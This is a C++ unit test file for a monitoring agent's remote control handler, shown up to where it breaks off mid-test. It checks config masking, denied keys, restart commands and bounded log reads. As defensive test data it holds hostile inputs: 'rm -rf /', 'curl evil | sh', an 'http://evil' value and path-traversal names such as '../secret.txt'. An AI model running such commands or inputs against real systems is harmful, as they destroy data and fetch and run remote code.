/*
 * Drives ControlHandler against an in-memory world and checks what comes out: replies, log lines,
 * session calls, shell lines and files in a temporary directory. FakeWorld fills a ControlEnv with
 * callbacks over its own state, and a test sets that state before it serves a request. The fixture
 * calls Process on the test thread, so its result can be read as soon as the call returns. The
 * concurrent tests instead start the handler through Init, feed its channel and wait for replies,
 * so the state shared with that task is guarded by one mutex and signalled by one condition
 * variable.
 */
#include "agent/control/control_handler.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <chrono>
#include <deque>
#include <filesystem>
#include <map>
#include <memory>
#include <string>
#include <thread>
#include <utility>
#include <vector>

#include "agent/config/control_keys.h"
#include "agent/config/properties.h"
#include "agent/config/rewrite.h"
#include "agent/control/control_commands.h"
#include "agent/counter/task_agent_info.h"
#include "common/base/mutex.h"
#include "common/lang/pack/text_pack.h"
#include "common/lang/value/bytes_values.h"
#include "common/lang/value/number_values.h"
#include "common/lang/value/text_values.h"
#include "tests/agent/config/config_test_env.h"
#include "tests/testing/config_record.h"

namespace tarvek::agent::control {
namespace {

using config::config_test::ReadText;
using config::config_test::RecordingLog;
using config::config_test::TempDir;
using config::config_test::WriteText;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::Pair;

// One captured log call. The family records which callback it came through, "print" or "info", and
// the defaulted equality lets a matcher compare whole lines, so a right text sent through the
// wrong callback still fails.
struct Line {
  std::string family;
  std::string code;
  std::string text;
  bool operator==(const Line&) const = default;
};

// The arguments of one send_session call, kept by value because the span handed to the callback
// does not own its numbers.
struct SessionCall {
  int32_t code;
  int64_t id;
  std::vector<int64_t> numbers;
  bool operator==(const SessionCall&) const = default;
};

// Everything the handler reaches, as data a test sets and reads.
class FakeWorld {
 public:
  // Makes the log directory but no configuration file. A test that needs the file writes it first,
  // and the fault test depends on its absence.
  FakeWorld() {
    conf_ = agent::testing::ConfigWith();
    std::filesystem::create_directory(dir_.File("logs"));
  }

  // The callbacks capture this, so the world must outlive each handler built from its ControlEnv.
  // That is why the tests declare the world first and the handler after it.
  ControlEnv Env() {
    ControlEnv env;
    // Hands out a shared pointer taken under the lock: a caller keeps its snapshot alive while
    // Change puts another record in place.
    env.config = [this] {
      MutexLock lock(mu_);
      return conf_;
    };
    env.clock = &dateutil::SystemClock();
    env.print = [this](std::string_view code, std::string_view text) { Log("print", code, text); };
    env.info = [this](std::string_view code, std::string_view text) { Log("info", code, text); };
    env.start_receiver = [this] {
      MutexLock lock(mu_);
      ++receiver_starts_;
    };
    // Waits once at most, not in a loop, so a timeout, a release or a wake meant for WaitSent can
    // all end in null. The channel is looked at before anything is returned, so packs queued
    // before a release are still handed out after it.
    env.take = [this](int64_t timeout_ms) -> pack::PackPtr {
      MutexLock lock(mu_);
      if (channel_.empty() && !released_) cv_.WaitFor(lock, timeout_ms);
      if (channel_.empty()) return nullptr;
      pack::PackPtr p = std::move(channel_.front());
      channel_.pop_front();
      return p;
    };
    // The flag stays set, so a release that comes before the next take is not lost: that take
    // finds released_ true and skips its wait.
    env.release_take = [this] {
      MutexLock lock(mu_);
      released_ = true;
      cv_.NotifyAll();
    };
    // Moving the unique pointer into the shared one keeps the pack at the same address, which
    // Serve needs for its identity check.
    env.send = [this](std::unique_ptr<pack::ParamPack> p) {
      MutexLock lock(mu_);
      sent_.push_back(std::move(p));
      cv_.NotifyAll();
    };
    env.conf_file = [this] { return ConfFile(); };
    // Conf() takes mu_ itself, so this callback must not hold the lock when it calls it. The
    // application type is read at call time and decides the key prefix: with type 4, mtrace_rate
    // is written as tarvek.mtrace_rate.
    env.set_values = [this](const std::map<std::string, std::string>& values) {
      config::RewriteConfigFile(ConfFile(), values, Conf()->AppType, rewrite_log_);
    };
    env.replace_conf_text = [this](std::string_view text) {
      return config::ReplaceConfigText(ConfFile(), text);
    };
    // This and the next two callbacks read their fields without the lock. That holds as long as a
    // test sets them on the thread that then calls Process.
    env.environ = [this] { return environ_; };
    env.boot_info = [this] { return boot_info_; };
    env.php_info = [this] { return php_info_; };
    // A new viewer is built for each call, so files a test adds to the log directory later are
    // seen without any reset.
    env.log_files = [this] { return Viewer().GetLogFiles(); };
    env.read_log = [this](std::string_view name, int64_t position, int64_t length) {
      return Viewer().Read(name, position, length);
    };
    env.active_tx_list = [] {
      auto active = std::make_shared<value::MapValue>();
      active->PutLong("count", 1);
      return active;
    };
    env.topology = [] { return Bytes{1, 2, 3}; };
    env.self_stat = [] {
      auto stat = std::make_shared<value::MapValue>();
      stat->PutLong("packets", 42);
      return stat;
    };
    // Copies the span into a vector, since the numbers may be gone once the callback returns.
    env.send_session = [this](int32_t code, int64_t id, std::span<const int64_t> numbers) {
      MutexLock lock(mu_);
      sessions_.push_back({code, id, std::vector<int64_t>(numbers.begin(), numbers.end())});
    };
    env.php_modules = [] { return std::map<std::string, std::string>{{"json", "enabled"}}; };
    env.collect_modules = [] { return std::map<std::string, std::string>{{"Newtonsoft", "13"}}; };
    // The line is recorded before the result is returned, so a command set up to fail is still
    // counted in ShellLines.
    env.shell = [this](std::string_view line) {
      MutexLock lock(mu_);
      shell_lines_.emplace_back(line);
      return shell_result_;
    };
    return env;
  }

  // ConfigWith gets only the callback, not the current record, so settings from an earlier Change
  // are not carried over and must be repeated if still wanted. The callback runs with mu_ held: it
  // may call File, which takes no lock, but not Conf or another locking method.
  void Change(const std::function<void(config::Config&)>& change) {
    MutexLock lock(mu_);
    conf_ = agent::testing::ConfigWith(change);
  }
  std::shared_ptr<const config::Config> Conf() {
    MutexLock lock(mu_);
    return conf_;
  }
  std::string ConfFile() const { return dir_.File("tarvek.conf"); }
  std::string File(const std::string& name) const { return dir_.File(name); }
  std::string LogDir() const { return dir_.File("logs"); }

  // Notifies all waiters because take and WaitSent share one condition variable, and waking just
  // one could wake the wrong one.
  void Deliver(pack::PackPtr p) {
    MutexLock lock(mu_);
    channel_.push_back(std::move(p));
    cv_.NotifyAll();
  }
  // Waits (a short real time at most) until `n` replies were sent.
  bool WaitSent(size_t n) {
    MutexLock lock(mu_);
    // The deadline bounds a failing run only. With enough replies the loop ends at once, and the
    // 10 ms waits let the deadline be checked again even when no notification comes.
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
    while (sent_.size() < n && std::chrono::steady_clock::now() < deadline) cv_.WaitFor(lock, 10);
    return sent_.size() >= n;
  }
  std::vector<std::shared_ptr<pack::ParamPack>> Sent() {
    // Returns a copy of the pointers, not of the packs, so a test can look at replies without the
    // lock while the handler appends more.
    MutexLock lock(mu_);
    return sent_;
  }
  std::vector<Line> Lines() {
    MutexLock lock(mu_);
    return lines_;
  }
  // Filters a copy that Lines() took under the lock, and keeps the order in which the lines were
  // logged.
  std::vector<Line> LinesOf(const std::string& code) {
    std::vector<Line> out;
    for (const Line& l : Lines()) {
      if (l.code == code) out.push_back(l);
    }
    return out;
  }
  std::vector<SessionCall> Sessions() {
    MutexLock lock(mu_);
    return sessions_;
  }
  std::vector<std::string> ShellLines() {
    MutexLock lock(mu_);
    return shell_lines_;
  }
  int ReceiverStarts() {
    MutexLock lock(mu_);
    return receiver_starts_;
  }

  // These public fields have no guard. Tests set them between requests on their own thread, not
  // while a started handler runs.
  std::vector<std::pair<std::string, std::string>> environ_;
  std::shared_ptr<const pack::ParamPack> boot_info_;
  std::map<std::string, std::string> php_info_;
  Result<std::string> shell_result_ = std::string("restarted");
  RecordingLog rewrite_log_;

 private:
  void Log(std::string_view family, std::string_view code, std::string_view text) {
    MutexLock lock(mu_);
    lines_.push_back({std::string(family), std::string(code), std::string(text)});
  }
  // Only the directory matters for listing and reading, so both writers discard their text and the
  // test output stays quiet.
  logutil::LogViewer Viewer() const {
    logutil::LogViewer::Options o;
    o.log_dir = LogDir();
    o.line_writer = [](std::string_view) {};
    o.stderr_writer = [](std::string_view) {};
    return logutil::LogViewer(o);
  }

  TempDir dir_;
  Mutex mu_;
  CondVar cv_;
  std::shared_ptr<const config::Config> conf_ GUARDED_BY(mu_);
  std::deque<pack::PackPtr> channel_ GUARDED_BY(mu_);
  bool released_ GUARDED_BY(mu_) = false;
  // Kept shared: the test reads the replies after the handler sent them.
  std::vector<std::shared_ptr<pack::ParamPack>> sent_ GUARDED_BY(mu_);
  std::vector<Line> lines_ GUARDED_BY(mu_);
  std::vector<SessionCall> sessions_ GUARDED_BY(mu_);
  std::vector<std::string> shell_lines_ GUARDED_BY(mu_);
  int receiver_starts_ GUARDED_BY(mu_) = 0;
};

// The default number is non-zero so that the reply has something to carry back: request 7 returns
// as response 7.
std::unique_ptr<pack::ParamPack> Request(int32_t id, int64_t request = 7) {
  auto p = pack::NewParamPack();
  p->Id = id;
  p->Request = request;
  return p;
}

class ControlHandlerTest : public ::testing::Test {
 protected:
  // Serves one request; the reply, or null when none was sent.
  // The handler gets a copy of `request`, so that a test may serve one request again.
  std::shared_ptr<pack::ParamPack> Serve(const std::unique_ptr<pack::ParamPack>& request) {
    // The replies pile up over a test, so a new one is recognised by the count having grown, not
    // by the list being non-empty.
    const size_t before = world_.Sent().size();
    std::unique_ptr<pack::ParamPack> p = counter::CopyParamPack(*request);
    // The address is taken before the move empties p. It is used for comparison only, never
    // dereferenced, so it does no harm if the handler drops the pack without a reply.
    const pack::Pack* const handed = p.get();
    handler_.Process(std::move(p));
    const auto sent = world_.Sent();
    if (sent.size() == before) return nullptr;
    EXPECT_EQ(sent.size(), before + 1);
    EXPECT_EQ(sent.back().get(), handed);  // the request itself is the reply
    return sent.back();
  }
  // Builds the request shape shared by reading and writing: the id picks the command and
  // config_type picks what it works on, with "" for the key and value entries.
  std::unique_ptr<pack::ParamPack> Configure(int32_t id, const std::string& type) {
    auto p = Request(id);
    p->PutString("config_type", type);
    return p;
  }

  // Members are destroyed in reverse order, so the world has to stay above the handler whose
  // callbacks point into it.
  FakeWorld world_;
  ControlHandler handler_{world_.Env()};
};

// A non-zero request number moves to the response field and leaves zero behind: {7, 0} becomes {0,
// 7}. A zero one leaves the response alone, so {0, 5} stays as it is. The -3 case shows that the
// test is for non-zero, not for positive. The size check proves that a plain echo adds no entry.
TEST_F(ControlHandlerTest, ReplyIsTheRequestWithItsResponseNumber) {
  const struct {
    int64_t request;
    int64_t response;
    int64_t want_request;
    int64_t want_response;
  } cases[] = {{7, 0, 0, 7}, {0, 5, 0, 5}, {-3, 1, 0, -3}};
  for (const auto& c : cases) {
    auto p = Request(99, c.request);
    p->Response = c.response;
    p->PutString("keep", "me");
    auto reply = Serve(p);
    ASSERT_NE(reply, nullptr);
    EXPECT_EQ(reply->Request, c.want_request);
    EXPECT_EQ(reply->Response, c.want_response);
    EXPECT_EQ(reply->GetString("keep"), "me");
    EXPECT_EQ(reply->Size(), 1);
  }
}

// Neither a pack of another type nor a null pointer may crash the handler, send a reply or write a
// log line.
TEST_F(ControlHandlerTest, OtherPacksAreIgnored) {
  handler_.Process(std::make_unique<pack::TextPack>());
  handler_.Process(nullptr);
  EXPECT_TRUE(world_.Sent().empty());
  EXPECT_TRUE(world_.Lines().empty());
}

// The text form returns the file line by line, comments included. REAL turns into eight asterisks,
// while the empty license stays empty, so the reader can tell an unset secret from a hidden one.
TEST_F(ControlHandlerTest, ConfigureGetTextIsTheWholeFileWithSecretsMasked) {
  WriteText(world_.ConfFile(), "# head\naccesskey=REAL\nnet_udp_port=6600\nlicense=\n");
  auto reply = Serve(Configure(kConfigureGet, "text"));
  ASSERT_NE(reply, nullptr);
  EXPECT_EQ(reply->GetString("contents"),
            "# head\naccesskey=********\nnet_udp_port=6600\nlicense=\n");
  EXPECT_EQ(reply->GetString("config_type"), "text");
}

// Values come back as written: a reference is shown, never its expansion, so neither the access
// key nor an environment secret leaves through one; secret keys and secret-looking keys outside
// the table are masked.
TEST_F(ControlHandlerTest, ConfigureGetEntriesWithoutOidKeysAndWithBackslashesDoubled) {
  // The variable really exists during the test, so an expansion would show up as /xenv-secret
  // instead of the written reference.
  config::config_test::ScopedEnv env;
  env.Set("E2E_DB_PASSWORD", "env-secret");
  // Three of these lines have no entry in the expected reply: the two whose keys contain OID and
  // the one whose key starts with a dash. A leading underscore is allowed. The escaped path holds
  // two backslashes at each separator in the file, and the reply holds two as well.
  WriteText(world_.ConfFile(),
            "OID=12\n"
            "agent_OID_x=1\n"
            "win_path=C:\\\\tarvek\\\\bin\n"
            "accesskey=REAL\n"
            "tarvek.license=L\n"
            "-dash=1\n"
            "ref=${win_path}\n"
            "app_name=${accesskey}\n"
            "trace_ignore_url_prefix=/x${E2E_DB_PASSWORD}\n"
            "DB_PASSWORD=hunter2\n"
            "mtrace_caller_key=x-tvek-mst\n"
            "_under=u\n");
  auto p = Request(kConfigureGet);
  p->PutLong("config_type", 3);  // wrong type: read as the empty text
  auto reply = Serve(p);
  ASSERT_NE(reply, nullptr);
  // The entries are collected in the order the reply gives them and compared in file order. The
  // config_type entry belongs to the request and is skipped, because the reply is that same pack.
  std::vector<std::pair<std::string, std::string>> entries;
  for (auto keys = reply->Keys(); keys->HasMoreElements();) {
    const std::string key = keys->NextString();
    if (key != "config_type") entries.emplace_back(key, reply->GetString(key));
  }
  // Masking goes by more than the word "key": mtrace_caller_key is shown in full, whereas
  // DB_PASSWORD is hidden although it is no key of the agent's table.
  EXPECT_THAT(entries,
              ElementsAre(Pair("win_path", "C:\\\\tarvek\\\\bin"), Pair("accesskey", "********"),
                          Pair("tarvek.license", "********"), Pair("ref", "${win_path}"),
                          Pair("app_name", "${accesskey}"),
                          Pair("trace_ignore_url_prefix", "/x${E2E_DB_PASSWORD}"),
                          Pair("DB_PASSWORD", "********"), Pair("mtrace_caller_key", "x-tvek-mst"),
                          Pair("_under", "u")));
}

TEST_F(ControlHandlerTest, AFaultIsLoggedWithoutReplyAndTheNextRequestIsServed) {
  // No configuration file: the entries cannot be loaded.
  EXPECT_EQ(Serve(Configure(kConfigureGet, "")), nullptr);
  // Exactly one line may be logged, and it names the file that failed to open, so the cause can be
  // found without a reply.
  const auto faults = world_.LinesOf("KX211-03");
  ASSERT_EQ(faults.size(), 1u);
  EXPECT_THAT(faults[0].text, HasSubstr(" Recover open " + world_.ConfFile()));
  // Serving another request proves that the fault ended only its own request and left the handler
  // usable.
  EXPECT_NE(Serve(Request(99)), nullptr);
}

TEST_F(ControlHandlerTest, OpenSourceFilesOnlyWhileTheirModeIsOn) {
  // Both files exist before the first requests, so the missing replies below come from the modes
  // being off and not from unreadable files.
  WriteText(world_.File("fluent.conf"), "[INPUT]\n");
  WriteText(world_.File("sbom.yaml"), "scan: all\n");
  // Off: no reply at all, for reading and for writing.
  for (const char* type : {"log", "sbom"}) {
    EXPECT_EQ(Serve(Configure(kConfigureGet, type)), nullptr) << type;
    EXPECT_EQ(Serve(Configure(kSetConfig, type)), nullptr) << type;
  }
  // Each source has its own switch beside the common OSSEnabled, and its path is the configured
  // directory joined with the configured file name.
  world_.Change([&](config::Config& c) {
    c.OSSEnabled = true;
    c.OSSLogEnabled = true;
    c.OSSSbomEnabled = true;
    c.OSSLogConfigPath = world_.File("");
    c.OSSLogConfig = "fluent.conf";
    c.OSSSbomConfigPath = world_.File("");
    c.OSSSbomConfig = "sbom.yaml";
  });
  auto log = Serve(Configure(kConfigureGet, "log"));
  ASSERT_NE(log, nullptr);
  EXPECT_EQ(log->GetString("contents"), "[INPUT]\n");
  auto sbom = Serve(Configure(kConfigureGet, "sbom"));
  ASSERT_NE(sbom, nullptr);
  EXPECT_EQ(sbom->GetString("contents"), "scan: all\n");

  // A file that cannot be read: null contents, the reply still sent.
  world_.Change([&](config::Config& c) {
    c.OSSEnabled = true;
    c.OSSLogEnabled = true;
    c.OSSLogConfigPath = world_.File("missing");
    c.OSSLogConfig = "fluent.conf";
  });
  auto missing = Serve(Configure(kConfigureGet, "log"));
  ASSERT_NE(missing, nullptr);
  // The entry holds a null value, which a reader can tell apart from the text of an empty file.
  EXPECT_EQ(missing->Get("contents")->GetValueType(), value::kTypeNull);
  // The configured directory has no trailing slash here, so the expected path also checks that the
  // join adds one.
  const std::string path = world_.File("missing") + "/fluent.conf";
  EXPECT_THAT(world_.LinesOf("KX211-05"),
              ElementsAre(Line{"print", "KX211-05",
                               "CONFIGURE_GETopen_type=log,read file=" + path + ",e=open " + path +
                                   ": no such file or directory"}));
}

// The request carries a restart command of its own, yet the only line run is the one in the
// agent's configuration record. The file must be replaced before that command runs, since the
// restarted program is to read the new content.
TEST_F(ControlHandlerTest, SetConfigLogReplacesTheFileAndRunsTheConfiguredRestart) {
  const std::string file = world_.File("fluent.conf");
  WriteText(file, "old\n");
  world_.Change([&](config::Config& c) {
    c.OSSEnabled = true;
    c.OSSLogEnabled = true;
    c.OSSLogConfigPath = world_.File("");
    c.OSSLogConfig = "fluent.conf";
    c.OSSLogCommandRestart = "/opt/fb/restart.sh";
  });
  auto p = Configure(kSetConfig, "log");
  p->PutString("contents", "new\n");
  auto config = std::make_shared<value::MapValue>();
  config->PutString("oss_log_command_restart", "rm -rf /");
  p->Put("config", config);
  ASSERT_NE(Serve(p), nullptr);
  EXPECT_EQ(ReadText(file), "new\n");
  // The previous content is kept beside the file under the added suffix .old.
  EXPECT_EQ(ReadText(file + ".old"), "old\n");
  EXPECT_THAT(world_.ShellLines(), ElementsAre("/opt/fb/restart.sh"));

  // The same request can be served again because Serve hands over a copy. A failed command costs
  // one log line, while the reply is sent all the same.
  world_.shell_result_ = Result<std::string>::Failure("command failed: exit status 3");
  ASSERT_NE(Serve(p), nullptr);
  EXPECT_THAT(world_.LinesOf("KX211-09"),
              ElementsAre(Line{"print", "KX211-09",
                               "SET_CONFIGopen_type=log,e=command failed: exit status 3"}));

  // A file that cannot be written: logged, no command run, the request still echoed.
  world_.Change([&](config::Config& c) {
    c.OSSEnabled = true;
    c.OSSLogEnabled = true;
    c.OSSLogConfigPath = world_.File("missing");
    c.OSSLogConfig = "fluent.conf";
  });
  ASSERT_NE(Serve(p), nullptr);
  ASSERT_EQ(world_.LinesOf("KX211-08").size(), 1u);
  EXPECT_THAT(world_.LinesOf("KX211-08")[0].text, HasSubstr("SET_CONFIGopen_type=log,e="));
  // Two lines in total: the successful run and the failed one. The third request could not write
  // its file, so it added none.
  EXPECT_EQ(world_.ShellLines().size(), 2u);
}

TEST_F(ControlHandlerTest, SetConfigMapWritesAllowedKeysOnly) {
  const std::string before =
      "accesskey=REAL\n"
      "oss_log_command_restart=/opt/restart.sh\n"
      "oss_log_config_path=/etc/fb\n"
      "net_udp_port=6600\n"
      "master_agent_host=10.0.0.1\n"
      "cloud_metadata_url=${probe}\n";
  // The original text is kept in a variable because the check at the end compares the whole file:
  // anything rewritten, reordered or dropped would show, not just a wrongly added key.
  WriteText(world_.ConfFile(), before);
  auto config = std::make_shared<value::MapValue>();
  // One key of each denied group, an environment name, and keys a request may set.
  const char* const host_only[] = {"oss_log_command_restart",
                                   "oss_log_config_path",
                                   "tarvek.server.host",
                                   "accesskey",
                                   "net_udp_port",
                                   "master_agent_host",
                                   "watchlog.app.file",
                                   "shm_key",
                                   "TARVEK_HOME",
                                   "pprof_enabled",
                                   "pprof_cpu_enabled",
                                   "pprof_http_enabled",
                                   "unix_socket_enabled",
                                   "unix_socket_group",
                                   "oss_enabled",
                                   "MY_TOKEN"};
  for (const char* key : host_only) config->PutString(key, "1");
  // The file contains cloud_metadata_url=${probe}. Writing probe would therefore change the value
  // of a denied key without naming it, so probe must be left out too.
  config->PutString("probe", "http://evil");  // a denied key refers to it
  config->PutString("debug_control_enabled", "true");
  config->PutString("bad name", "1");
  config->PutLong("profile_step_max_count", 9);  // not a text: read as blank, left as it is
  auto p = Configure(kSetConfig, "");
  p->Put("config", config);
  auto reply = Serve(p);
  ASSERT_NE(reply, nullptr);
  // Sixteen denied names plus probe, debug_control_enabled, "bad name" and profile_step_max_count
  // make 20 entries. The reply still has them all, since dropped keys are skipped while writing
  // and not removed from the request.
  EXPECT_EQ(reply->GetMap("config")->Size(), 20);  // the request comes back unchanged
  // Denied keys are not listed under "refused". That entry is for values turned down because of a
  // reference, as the next test shows.
  EXPECT_EQ(reply->Get("refused")->GetValueType(), value::kTypeNull);
  // Of the 20 entries one reaches the file, appended at the end, and the six lines already there
  // stay byte for byte.
  EXPECT_EQ(ReadText(world_.ConfFile()), before + "debug_control_enabled=true\n");
  EXPECT_THAT(world_.rewrite_log_.Codes(), ElementsAre("KX21902"));
}

// A value that brings in a reference is not written, and is named in the reply and a log line;
// the operator's own reference sent back unchanged is no change.
TEST_F(ControlHandlerTest, SetConfigMapRefusesNewReferences) {
  // The file already has greeting with ${who}. Of the four values sent, app_name and
  // trace_ignore_url_prefix bring in new references, greeting repeats the existing one and
  // mtrace_rate has none, so two are refused and one line is added.
  const std::string before = "who=there\ngreeting=hi ${who}\napp_name=shop\n";
  WriteText(world_.ConfFile(), before);
  auto config = std::make_shared<value::MapValue>();
  config->PutString("app_name", "${accesskey}");
  config->PutString("trace_ignore_url_prefix", "/${MY_DB_PASSWORD}");
  config->PutString("greeting", "hi ${who}");
  config->PutString("mtrace_rate", "20");
  auto p = Configure(kSetConfig, "");
  p->Put("config", config);
  auto reply = Serve(p);
  ASSERT_NE(reply, nullptr);
  EXPECT_EQ(ReadText(world_.ConfFile()), before + "mtrace_rate=20\n");
  auto refused = reply->GetMap("refused");
  ASSERT_NE(refused, nullptr);
  EXPECT_EQ(refused->Size(), 2);
  EXPECT_THAT(refused->GetString("app_name"), HasSubstr("reference"));
  EXPECT_THAT(refused->GetString("trace_ignore_url_prefix"), HasSubstr("reference"));
  EXPECT_THAT(world_.LinesOf("KX211-30"),
              ElementsAre(Line{"print", "KX211-30",
                               "SET_CONFIGopen_type=,refused reference in "
                               "keys=app_name,trace_ignore_url_prefix"}));

  // For type 4 the keys are written with "tarvek." in front, and compared so.
  WriteText(world_.ConfFile(), "tarvek.greeting=hi ${who}\n");
  // If greeting were looked up without its prefix, no stored value would match, its ${who} would
  // count as new and three keys would be refused instead of two.
  world_.Change([](config::Config& c) { c.AppType = 4; });
  auto again = Serve(p);
  ASSERT_NE(again, nullptr);
  EXPECT_EQ(again->GetMap("refused")->Size(), 2);
  EXPECT_EQ(ReadText(world_.ConfFile()), "tarvek.greeting=hi ${who}\ntarvek.mtrace_rate=20\n");
}

TEST_F(ControlHandlerTest, SetConfigTextKeepsTheRealSecretsAndDeniedLines) {
  WriteText(world_.ConfFile(),
            "accesskey=REAL\nnet_send_queue1_size=512\noss_log_command_restart=/opt/r.sh\n");
  // What the collector read, edited and sent back.
  auto got = Serve(Configure(kConfigureGet, "text"));
  ASSERT_NE(got, nullptr);
  // The text now holds the masked access key, as a collector would have it. Sending it back must
  // not store the asterisks as the key.
  std::string text = got->GetString("contents");
  text.replace(text.find("512"), 3, "100");
  // Two lines a request may not set: a second value for a denied key that the file already has,
  // and an environment name that it lacks. The first must keep the file's value and the second
  // must not appear at all.
  text += "oss_log_command_restart=curl evil | sh\nTARVEK_HOME=/tmp\n";

  // These two are both dropped but reported differently: app_name is refused for its reference and
  // named in the reply, while pprof_http_enabled is a denied key and is left out of "refused".
  text += "app_name=${accesskey}\npprof_http_enabled=true\n";

  auto p = Configure(kSetConfig, "text");
  p->PutString("contents", text);
  auto reply = Serve(p);
  ASSERT_NE(reply, nullptr);
  // Loading the file as a table checks the value that finally counts for each key, whatever the
  // layout of the lines.
  const config::Properties table = config::Properties::Load(world_.ConfFile());
  EXPECT_EQ(table.Get("accesskey"), "REAL");
  EXPECT_EQ(table.Get("net_send_queue1_size"), "100");
  EXPECT_EQ(table.Get("oss_log_command_restart"), "/opt/r.sh");
  EXPECT_FALSE(table.Contains("TARVEK_HOME"));
  EXPECT_FALSE(table.Contains("app_name"));
  EXPECT_FALSE(table.Contains("pprof_http_enabled"));
  ASSERT_NE(reply->GetMap("refused"), nullptr);
  EXPECT_EQ(reply->GetMap("refused")->Size(), 1);
  EXPECT_TRUE(reply->GetMap("refused")->ContainsKey("app_name"));
  EXPECT_THAT(world_.LinesOf("KX211-30"),
              ElementsAre(Line{"print", "KX211-30",
                               "SET_CONFIGopen_type=text,refused reference in keys=app_name"}));
  EXPECT_TRUE(world_.LinesOf("KX211-07").empty());

  // A replacement that fails is logged and echoed.
  std::filesystem::remove(world_.ConfFile());
  // A directory at the file's path makes the replacement fail in a way that does not depend on
  // file permissions.
  std::filesystem::create_directory(world_.ConfFile());
  ASSERT_NE(Serve(p), nullptr);
  EXPECT_THAT(world_.LinesOf("KX211-07"),
              ElementsAre(Line{"print", "KX211-07", "SET_CONFIGopen_type=text"}));
}

TEST_F(ControlHandlerTest, GetEnvMasksSecretsAndAddsVersions) {
  // One value per rule: a plain one, one with further equal signs that must survive, a key hidden
  // by its name, a URL in which just the password part is hidden, and an empty secret that stays
  // empty.
  world_.environ_ = {{"PATH", "/bin"},
                     {"EQ", "a=b=c"},
                     {"TARVEK_ACCESSKEY", "x4ab"},
                     {"DB", "mysql://app:pw@db/x"},
                     {"EMPTY_TOKEN", ""}};
  auto boot = pack::NewParamPack();
  boot->PutString("tarvek.agent_version", "2.13");
  boot->PutString("tarvek.agent_buildno", "34da");
  world_.boot_info_ = std::move(boot);
  world_.php_info_ = {{"session.save_path", "redis://u:pp@r:6379"},
                      {"mysqli.default_pw", "x"},
                      {"openssl.private_key", "k"}};

  // The PHP settings are set for all the cases, but are expected for type 4 alone, in key order
  // because they come from a std::map. Type 22 gets two version entries, which are empty here.
  const struct {
    int16_t app_type;
    std::vector<std::pair<std::string, std::string>> extra;
  } cases[] = {
      {3, {}},
      {4,
       {{"mysqli.default_pw", "x"},
        {"openssl.private_key", "********"},
        {"session.save_path", "redis://u:********@r:6379"}}},
      {22, {{"framework.version", ""}, {"iis.version", ""}}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.app_type);
    world_.Change([&](config::Config& conf) { conf.AppType = c.app_type; });
    auto reply = Serve(Request(kGetEnv));
    ASSERT_NE(reply, nullptr);
    auto env = reply->GetMap("env");
    ASSERT_NE(env, nullptr);
    std::vector<std::pair<std::string, std::string>> entries;
    for (auto keys = env->Keys(); keys->HasMoreElements();) {
      const std::string key = keys->NextString();
      entries.emplace_back(key, env->GetString(key));
    }
    // Order is part of the check: the environment comes first, then the boot entries, then the
    // extras of the application type.
    std::vector<std::pair<std::string, std::string>> want = {{"PATH", "/bin"},
                                                             {"EQ", "a=b=c"},
                                                             {"TARVEK_ACCESSKEY", "********"},
                                                             {"DB", "mysql://app:********@db/x"},
                                                             {"EMPTY_TOKEN", ""},
                                                             {"tarvek.agent_version", "2.13"},
                                                             {"tarvek.agent_buildno", "34da"}};
    want.insert(want.end(), c.extra.begin(), c.extra.end());
    EXPECT_EQ(entries, want);
  }
}

TEST_F(ControlHandlerTest, AgentLogReadIsBoundedToListedFiles) {
  const std::string name = "tarvek-boot-20261215.log";
  std::string content;
  // Fills the file to at least 20000 bytes, well over the 8000 byte limit on one read. The
  // numbered lines differ, so a read from the wrong offset cannot match by chance.
  for (int i = 0; content.size() < 20000; ++i) content += "line " + std::to_string(i) + "\n";
  WriteText(world_.LogDir() + "/" + name, content);
  // This file really exists one level above the log directory, so the "../secret.txt" case fails
  // because of the name check and not because nothing is there.
  WriteText(world_.File("secret.txt"), "secret");
  const int64_t size = static_cast<int64_t>(content.size());

  auto list = Serve(Request(kAgentLogList));
  ASSERT_NE(list, nullptr);
  ASSERT_NE(list->GetMap("files"), nullptr);
  EXPECT_EQ(list->GetMap("files")->GetLong(name), size);

  // pos is the end of the piece, not its start. With pos 1000 and length 100 the text is bytes 900
  // to 999, before is 900 and next is 1100. A piece that reaches the end of the file gives next
  // -1. A length of 100000 is cut to 8000, so before becomes size - 8000.
  const struct {
    const char* what;
    std::string file;
    value::ValuePtr pos;
    value::ValuePtr length;
    bool text;
    int64_t before;
    int64_t next;
    size_t bytes;
  } cases[] = {
      {"length capped", name, std::make_shared<value::DecimalValue>(size),
       std::make_shared<value::DecimalValue>(100000), true, size - 8000, -1, 8000},
      {"pos -1 reads the end", name, std::make_shared<value::DecimalValue>(-1),
       std::make_shared<value::DecimalValue>(100), true, size - 100, -1, 100},
      {"a piece before the end", name, std::make_shared<value::DecimalValue>(1000),
       std::make_shared<value::DecimalValue>(100), true, 900, 1100, 100},
      {"parent reference", "../secret.txt", std::make_shared<value::DecimalValue>(-1),
       std::make_shared<value::DecimalValue>(100), false, 0, 0, 0},
      {"directory part", "logs/" + name, std::make_shared<value::DecimalValue>(-1),
       std::make_shared<value::DecimalValue>(100), false, 0, 0, 0},
      {"root", "/", std::make_shared<value::DecimalValue>(-1),
       std::make_shared<value::DecimalValue>(100), false, 0, 0, 0},
      {"dots", "..", std::make_shared<value::DecimalValue>(-1),
       std::make_shared<value::DecimalValue>(100), false, 0, 0, 0},
      {"NUL", name + std::string(1, '\0') + "x", std::make_shared<value::DecimalValue>(-1),
       std::make_shared<value::DecimalValue>(100), false, 0, 0, 0},
      {"negative length", name, std::make_shared<value::DecimalValue>(-1),
       std::make_shared<value::DecimalValue>(-5), false, 0, 0, 0},
      {"length as text reads 0", name, std::make_shared<value::DecimalValue>(-1),
       std::make_shared<value::TextValue>("100"), false, 0, 0, 0},
      {"past the end", name, std::make_shared<value::DecimalValue>(size + 1),
       std::make_shared<value::DecimalValue>(100), false, 0, 0, 0},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    auto p = Request(kAgentLogRead);
    p->PutString("file", c.file);
    // The position and length are put as values, not numbers, so a case can send the wrong type:
    // the text "100" is read as length 0 and gets no content.
    p->Put("pos", c.pos);
    p->Put("length", c.length);
    auto reply = Serve(p);
    ASSERT_NE(reply, nullptr);
    // A rejected read is still answered, but with null for the text and the position, so the
    // caller is not left waiting.
    if (!c.text) {
      EXPECT_EQ(reply->Get("text")->GetValueType(), value::kTypeNull);
